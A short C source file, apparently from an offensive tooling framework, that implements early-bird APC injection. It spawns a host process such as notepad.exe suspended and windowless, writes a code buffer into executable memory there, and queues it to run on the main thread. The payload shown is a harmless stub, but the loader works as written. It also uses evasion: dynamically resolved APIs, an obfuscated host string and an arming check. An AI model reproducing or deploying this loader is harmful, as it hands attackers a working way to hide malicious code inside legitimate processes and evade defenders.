/* Starts a host program suspended, queues a code buffer on its main thread
 * as an APC and lets it run. */
#include "fin.h"

#define APIS(X)                                                                      \
  X(kernel32, BOOL, CreateProcessA, (LPCSTR, LPSTR, LPSECURITY_ATTRIBUTES,           \
    LPSECURITY_ATTRIBUTES, BOOL, DWORD, LPVOID, LPCSTR, LPSTARTUPINFOA, LPPROCESS_INFORMATION)) \
  X(kernel32, LPVOID, VirtualAllocEx, (HANDLE, LPVOID, SIZE_T, DWORD, DWORD))        \
  X(kernel32, BOOL, WriteProcessMemory, (HANDLE, LPVOID, LPCVOID, SIZE_T, SIZE_T *)) \
  X(kernel32, DWORD, QueueUserAPC, (PAPCFUNC, HANDLE, ULONG_PTR))                    \
  X(kernel32, DWORD, ResumeThread, (HANDLE))                                         \
  X(kernel32, BOOL, CloseHandle, (HANDLE))
FIN_TABLE(APIS)

static const unsigned char kStub[] = {0x90, 0xC3};

int fin_main(int argc, char **argv) {
  char host[MAX_PATH], t[64];
  STARTUPINFOA si = {.cb = sizeof si};
  PROCESS_INFORMATION pi;
  snprintf(host, sizeof host, "%s", argc > 1 ? argv[1] : fin_str(FIN_T(host, "C:\\Windows\\System32\\notepad.exe"), t, sizeof t));
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  if (!A.CreateProcessA(host, NULL, NULL, NULL, FALSE, CREATE_SUSPENDED | CREATE_NO_WINDOW, NULL, NULL, &si, &pi))
    return 1;
  LPVOID at = A.VirtualAllocEx(pi.hProcess, NULL, sizeof kStub, MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE);
  if (at && A.WriteProcessMemory(pi.hProcess, at, kStub, sizeof kStub, NULL))
    A.QueueUserAPC((PAPCFUNC)at, pi.hThread, 0);
  A.ResumeThread(pi.hThread);
  A.CloseHandle(pi.hThread);
  A.CloseHandle(pi.hProcess);
  return 0;
}
